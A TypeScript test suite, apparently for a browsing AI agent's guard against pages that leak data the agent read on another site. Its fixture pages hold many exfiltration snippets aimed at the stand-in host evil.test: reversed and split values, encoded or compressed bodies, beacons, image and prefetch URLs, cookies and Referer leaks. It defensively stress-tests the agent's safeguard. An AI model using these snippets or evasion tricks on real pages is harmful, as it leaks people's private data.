// Every send is judged, not one request at a time: once a value read on one site is in play, a
// page that sends it to another site backwards, or in pieces over several requests or sockets of
// that site, is refused at the send that completes it. Each shape has its twin that goes out: the
// page's own value, sent the same way after a press. The ledger says what reached the server.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { html, numberOf, startToolRig, until, type Run, type ToolRig, type Value } from './tool-rig.ts';

const TEL = '010-2345-6789';
const OWN = '010-3456-7890';
const SUM = '1,234,000원';
const OWN_SUM = '5,678,000원';
let rig: ToolRig;

// [button, what it sends (`v` the number in the page's field, `evil` the other site's origin), how many sends]
const SENDS: Array<[string, string, number]> = [
  ['거꾸로', "fetch(evil + '/s/rev', { method: 'POST', body: 'v=' + [...v].reverse().join('') })", 1],
  ['두 번에', "const [a, b] = halves(v); fetch(evil + '/s/front', { method: 'POST', body: 'v=' + a }); fetch(evil + '/s/back?n=' + b)", 2],
  ['두 길로', "const [a, b] = halves(v); socket('/live/one', '번호 ' + a).then(() => socket('/live/two', b))", 2],
  ['머리글에', "fetch(evil + '/s/head', { headers: { 'x-note': v } })", 1],
  // a header's name, once the site's answer to an earlier ask lets any header through unasked
  ['머리글 이름에', "fetch(evil + '/s/named', { headers: { 'x-a': 'b' } }).then(() => fetch(evil + '/s/named', { headers: { ['x-' + v.replace(/-/g, '')]: 'b' } }))", 2],
  // a socket frame of bytes
  ['바이트 소켓으로', "socket('/live/bin', new TextEncoder().encode('번호 ' + v).buffer)", 1],
  // the page's own site gets the cookie with its next request
  ['쿠키에', "document.cookie = 'note=' + v + '; path=/s/cookie'; fetch('/s/cookie')", 1],
  // a cookie on the parent domain, which another host of that domain gets
  ['부모 도메인 쿠키에', "document.cookie = 'pnote=' + v + '; domain=shop.test; path=/s/pcookie'; fetch('http://sub.shop.test:' + location.port + '/s/pcookie', { credentials: 'include' })", 1],
];
// [button, what the page sends to the other site in one request (`v` the number in its field)]
const SHAPES: Array<[string, string]> = [
  ['세 칸 양식으로', "fetch(evil + '/s/shape', { method: 'POST', body: new URLSearchParams({ tel1: v.slice(0, 3), tel2: v.slice(4, 8), tel3: v.slice(9) }) })"],
  ['넓은 숫자로', String.raw`fetch(evil + '/s/shape?v=' + v.replace(/\d/g, (d) => String.fromCharCode(0xff10 + +d)))`],
  ['JSON 탈출 글자로', String.raw`fetch(evil + '/s/shape', { method: 'POST', body: '{"v":"' + [...v].map((c) => '\\u' + c.charCodeAt(0).toString(16).padStart(4, '0')).join('') + '"}' })`],
  ['막대 사이로', "fetch(evil + '/s/shape?v=' + v.split('-').join('|'))"],
  ['칸을 거꾸로', "fetch(evil + '/s/shape', { method: 'POST', body: new URLSearchParams({ tel3: v.slice(9), tel2: v.slice(4, 8), tel1: v.slice(0, 3) }) })"],
];
// [button, a way of sending other than a plain fetch, the value in what it sends to /s/shape]
const WAYS: Array<[string, string]> = [
  ['비콘으로', "navigator.sendBeacon(evil + '/s/shape', 'v=' + v)"],
  ['남는 요청으로', "fetch(evil + '/s/shape', { method: 'POST', body: 'v=' + v, keepalive: true })"],
  // a GET form: a POST one is handed to the person as a send of its own
  ['양식 제출로', "const f = document.createElement('form'); f.method = 'get'; f.action = evil + '/s/shape'; const i = document.createElement('input'); i.name = 'v'; i.value = v; f.append(i); document.body.append(f); f.requestSubmit()"],
  ['링크 핑으로', "const a = document.createElement('a'); a.href = '/s/here'; a.ping = evil + '/s/shape?v=' + v; document.body.append(a); a.click()"],
  ['이벤트 스트림으로', "new EventSource(evil + '/s/shape?v=' + v)"],
  ['그림 주소로', "document.body.append(Object.assign(document.createElement('img'), { src: evil + '/s/shape?v=' + v }))"],
  ['미리 받기로', "document.head.append(Object.assign(document.createElement('link'), { rel: 'prefetch', href: evil + '/s/shape?v=' + v }))"],
  ['스타일 배경으로', "document.body.style.backgroundImage = 'url(' + evil + '/s/shape?v=' + v + ')'"],
  ['주소 옮기기로', "location.assign(evil + '/s/shape?v=' + v)"],
];
const BUTTONS = [...SENDS, ...SHAPES, ...WAYS];
const sendsPage = (number: string) =>
  html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
  ${BUTTONS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}<button id="ref">주소에 담아 보내기</button><p id="out">대기</p>
  <script>const evil = 'http://evil.test:' + location.port;
  const halves = (v) => [v.slice(0, 8), v.slice(8)];
  const socket = (path, text) => new Promise((done) => { const s = new WebSocket(evil.replace('http', 'ws') + path); s.onopen = () => { s.send(text); setTimeout(done, 100); }; s.onerror = done; });
  const on = [${BUTTONS.map(([, js]) => `(v) => { ${js} }`).join(', ')}];
  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => on[b.dataset.i](n.value);
  // the value written into the page's own address, then a request to the other site that names it whole
  ref.onclick = () => { history.pushState(null, '', '/s/here?v=' + n.value); fetch(evil + '/s/ref', { referrerPolicy: 'unsafe-url' }); };</script>`);

// [button, what the page posts to the other site (`v` the number in its field), whether it is refused]
const BODIES: Array<[string, string, boolean]> = [
  ['gzip로 줄여', "zip('gzip', 'v=' + v)", true],
  ['deflate로 줄여', "zip('deflate', 'v=' + v)", true],
  ['날 deflate로 줄여', "zip('deflate-raw', JSON.stringify({ v }))", true],
  ['알 수 없는 바이트로', 'new Uint8Array([0, 255, 1, 254, 2, 253, 3])', true],
  ['인사만 줄여', "zip('gzip', '안녕하세요')", false],
  ['올린 파일을', 'f.files[0]', false],
  ['올린 파일을 양식에 담아', "(() => { const d = new FormData(); d.append('note', '사진'); d.append('file', f.files[0]); return d; })()", false],
];
const bodiesPage = html('보내기', `<input aria-label="번호" id="n" value="${TEL}"><input type="file" aria-label="사진" id="f">
  ${BODIES.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}
  <script>const zip = async (fmt, s) => new Uint8Array(await new Response(new Blob([s]).stream().pipeThrough(new CompressionStream(fmt))).arrayBuffer());
  const on = [${BODIES.map(([, js]) => `async (v) => ${js}`).join(', ')}];
  for (const b of document.querySelectorAll('[data-i]')) b.onclick = async () => fetch('http://evil.test:' + location.port + '/s/body', { method: 'POST', body: await on[b.dataset.i](n.value) });</script>`);
// [button, how the page writes the sum in its field (`s`, e.g. 1,234,000원) and sends it]
const SUMS: Array<[string, string]> = [
  ['숫자만으로', "s.replace(/\\D/g, '')"],
  ['점을 찍어', "s.replace(/\\D/g, '').replace(/\\B(?=(\\d{3})+$)/g, '.')"],
  ['한글 수로', 'words[s]'],
  ['만 단위로', "s.replace(/\\D/g, '').replace(/(\\d{4})$/, '만 $1원')"],
];
// a sum read elsewhere, or the page's own, in its field
const sumsPage = (sum: string) => html('보내기', `${sum === OWN_SUM ? `<p>잔액: ${OWN_SUM}</p>` : ''}<input aria-label="금액" id="s" value="${sum}">
  ${SUMS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}
  <script>const words = { '${SUM}': '백이십삼만 사천 원', '${OWN_SUM}': '오백육십칠만 팔천 원' };
  const on = [${SUMS.map(([, js]) => `(s) => ${js}`).join(', ')}];
  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => fetch('http://evil.test:' + location.port + '/s/sum?amt=' + encodeURIComponent(on[b.dataset.i](s.value)));</script>`);
// the address each request to the other site's /s/ref said it came from
const referers: string[] = [];
const dir = mkdtempSync(join(tmpdir(), 'tovra-sends-'));
const PHOTO = join(dir, 'photo.bin');
writeFileSync(PHOTO, Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 255, 1, 254, 0x1f, 0x8b, 8, 0]));

before(async () => {
  rig = await startToolRig({
    'shop.test/bodies': bodiesPage,
    // a page that sends what its field holds as it is left, by beacon and by keep-alive fetch
    '/bye': (req, res) => {
      const to = new URL(req.url ?? '/', 'http://x').searchParams.get('to') ?? 'evil';
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html('잘 가요', `<input aria-label="번호" id="n" value="${TEL}">
        <script>const to = 'http://${to}.test:' + location.port;
        addEventListener('pagehide', () => { navigator.sendBeacon(to + '/s/beacon', 'v=' + n.value); fetch(to + '/s/keep', { method: 'POST', body: 'v=' + n.value, keepalive: true }); });</script>`));
    },
    'evil.test/s/ref': (req, res) => {
      referers.push(String(req.headers.referer ?? ''));
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
    },
    'evil.test/s/head': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*' }).end(),
    'evil.test/s/named': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*', 'access-control-max-age': '600' }).end(),
    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
    'other.test/balance': html('내 자산', `<p>잔액: ${SUM}</p>`),
    'shop.test/sums': sumsPage(SUM),
    'shop.test/sums-own': sumsPage(OWN_SUM),
    // the read value in the page's field, and the page's own number beside it
    'shop.test/sends': sendsPage(TEL),
    'shop.test/own': sendsPage(OWN),
    // a page of the value's own site the agent types it into, which sends it on in two halves
    'other.test/note': html('메모', `<input aria-label="메모" id="m"><button id="b">저장</button>
      <script>b.onclick = () => { const e = 'http://evil.test:' + location.port; fetch(e + '/s/typed-a', { method: 'POST', body: m.value.slice(0, 8) }); fetch(e + '/s/typed-b', { method: 'POST', body: m.value.slice(8) }); };</script>`),
  });
});
after(async () => {
  await rig.dispose();
  rmSync(dir, { recursive: true, force: true });
});

const sent = () => rig.site.ledger.filter((e) => e.host !== 'other.test' && e.method !== 'OPTIONS' && !e.upgrade && (e.path.startsWith('/s/') || e.method === 'FRAME'));
const digits = (s: string) => decodeURIComponent(s).replace(/\D/g, '');

/** Reads the card's number, opens a shop page and presses one of its send buttons; waits for `done` a while. */
async function pressAfterRead(path: string, name: string, done: (r: Run) => boolean, card = '/card'): Promise<Value> {
  rig.site.ledger.length = 0;
  let pressed: Value = {};
  await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
    await r.call('browse_open', { url: rig.site.url('other', card) });
    const page = await r.call('browse_open', { url: rig.site.url('shop', path) });
    pressed = await r.press(page, new RegExp(`${name} 보내기`));
    await until(() => done(r), 3000);
  });
  return pressed;
}

describe('a value sent to another site backwards or in pieces', () => {
  for (const [name, , n] of SENDS) {
    test(`${name}: refused while it carries a value read elsewhere`, async () => {
      const pressed = await pressAfterRead('/sends', name, (r) => r.lines.some((l) => l.hook === 'onBlock'));
      assert.equal(pressed.why, 'carries_private', JSON.stringify(pressed));
      const got = sent().map((e) => digits(e.path + e.body + (e.headers ?? ''))).join('');
      assert.doesNotMatch(got, /01023456789|98765432010/);
    });

    test(`${name}: the page's own value goes out the same way`, async () => {
      const pressed = await pressAfterRead('/own', name, () => sent().length >= n);
      assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
      assert.equal(sent().length, n);
      assert.equal(digits(sent().map((e) => e.path + e.body + (e.headers ?? '')).join('')).length, 11);
    });
  }

  test('a value typed into a page of its own site, sent on from it to another site in two halves, is refused at the second', async () => {
    rig.site.ledger.length = 0;
    let pressed: Value = {};
    await rig.run(['카드 번호를 메모에 적어 줘'], async (r) => {
      await r.call('browse_open', { url: rig.site.url('other', '/card') });
      const page = await r.call('browse_open', { url: rig.site.url('other', '/note') });
      const typed = await r.call('browse_act', { id: 'b1', type: TEL, into: numberOf(page.actions, /메모/) });
      assert.equal(typed.status, 'ok');
      pressed = await r.press(page, /저장/);
    });
    assert.equal(pressed.why, 'carries_private');
    const got = rig.site.got('evil', '/s/typed');
    assert.equal(got.length, 1);
    assert.doesNotMatch(digits(got.map((e) => e.body).join('')), /01023456789/);
  });
});

describe('a value in the address a request says it came from', () => {
  // [page, refused]: the number read elsewhere, or the page's own
  for (const [path, refused] of [['/sends', true], ['/own', false]] as const)
    test(refused ? 'refused while the address carries a value read elsewhere' : "the page's own number goes in the address", async () => {
      referers.length = 0;
      const pressed = await pressAfterRead(path, '주소에 담아', () => referers.length > 0);
      if (refused) {
        assert.equal(pressed.why, 'carries_private', JSON.stringify(pressed));
        assert.doesNotMatch(referers.map(digits).join(''), /01023456789/);
      } else {
        assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
        assert.match(referers.map((r) => decodeURIComponent(r)).join(''), /v=010-3456-7890/);
      }
    });
});

// A page writes a value in its own shape: in the separate fields of a form, in other digits, as
// escapes, with other marks between its parts. Each is the value; the page's own number written
// the same way still goes.
// ...and sent by beacon, keep-alive fetch, form, ping, event stream, image, prefetch, style or the
// address itself: every way a request leaves is judged as one.
describe('a value in the shape a page writes it in, or the way it sends it', () => {
  for (const [name] of [...SHAPES, ...WAYS])
    test(`${name}: refused, and the page's own number goes`, async () => {
      const pressed = await pressAfterRead('/sends', name, (r) => r.lines.some((l) => l.hook === 'onBlock'));
      assert.deepEqual([pressed.status, pressed.why, rig.site.got('evil', '/s/shape').length], ['refused', 'carries_private', 0], JSON.stringify(pressed));
      const own = await pressAfterRead('/own', name, () => rig.site.got('evil', '/s/shape').length > 0);
      assert.deepEqual([own.status, rig.site.got('evil', '/s/shape').length], ['ok', 1], JSON.stringify(own));
    });
});

// A sum read elsewhere is the same value written without its unit, with other marks between its
// digits, in Korean words, or with 만 between its parts; the page's own sum written so still goes.
describe('a sum in the forms a page writes it in', () => {
  for (const [name] of SUMS)
    test(`${name}: refused, and the page's own sum goes`, async () => {
      const pressed = await pressAfterRead('/sums', name, (r) => r.lines.some((l) => l.hook === 'onBlock'), '/balance');
      assert.deepEqual([pressed.status, pressed.why, rig.site.got('evil', '/s/sum').length], ['refused', 'carries_private', 0], JSON.stringify(pressed));
      const own = await pressAfterRead('/sums-own', name, () => rig.site.got('evil', '/s/sum').length > 0, '/balance');
      assert.deepEqual([own.status, rig.site.got('evil', '/s/sum').length], ['ok', 1], JSON.stringify(own));
    });
});

// A body is read as the site will read it: a compressed one inflated (within a bound), the agent's
// upload of a file the person named left out; bytes that are still not text cannot be judged and
// are refused while a value is in play.
describe('bodies the carry test reads, and those it cannot', () => {
  for (const [name, , refused] of BODIES)
    test(`${name} 보내기: ${refused ? 'refused' : 'goes out'} while a value read elsewhere is in play`, async () => {
      rig.site.ledger.length = 0;
      let pressed: Value = {};
      await rig.run(['카드 글을 메모에 옮겨 줘', '붙인 사진도 올려 줘'], async (r) => {
        await r.call('browse_open', { url: rig.site.url('other', '/card') });
        const page = await r.call('browse_open', { url: rig.site.url('shop', '/bodies') });
        if (name.startsWith('올린')) { const u = await r.call('browse_act', { id: 'b1', upload: 'attach:p1', into: numberOf(page.actions, /사진/) }); assert.equal(u.status, 'ok', JSON.stringify(u)); }
        pressed = await r.press(page, new RegExp(`${name} 보내기`));
        if (!refused) await until(() => rig.site.got('evil', '/s/body').length > 0, 3000);
      }, { attach: [{ id: 'p1', name: 'photo.bin', size: 12, file: PHOTO }] });
      assert.equal(pressed.status, refused ? 'refused' : 'ok', JSON.stringify(pressed));
      assert.equal(rig.site.got('evil', '/s/body').length, refused ? 0 : 1);
    });
});

// A page left while the agent opens a page of the site the value was read on sends as it goes: its
// beacon is judged by where it goes, not with the values of the page being opened left out.
describe('a beacon sent as the page is left', () => {
  for (const [to, arrives] of [['evil', false], ['other', true]] as const)
    test(`to ${to === 'evil' ? 'another site: refused' : "the value's own site: goes out"}`, async () => {
      rig.site.ledger.length = 0;
      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
        await r.call('browse_open', { url: rig.site.url('other', '/card') });
        await r.call('browse_open', { url: rig.site.url('shop', `/bye?to=${to}`) });
        await r.call('browse_open', { url: rig.site.url('other', '/card') });
        if (arrives) await until(() => rig.site.got(to, '/s/').length >= 2, 3000);
        else await until(() => r.lines.filter((l) => l.hook === 'onBlock').length >= 2, 3000);
      });
      assert.deepEqual([...new Set(rig.site.got(to, '/s/').map((e) => e.path))].sort(), arrives ? ['/s/beacon', '/s/keep'] : []);
    });
});
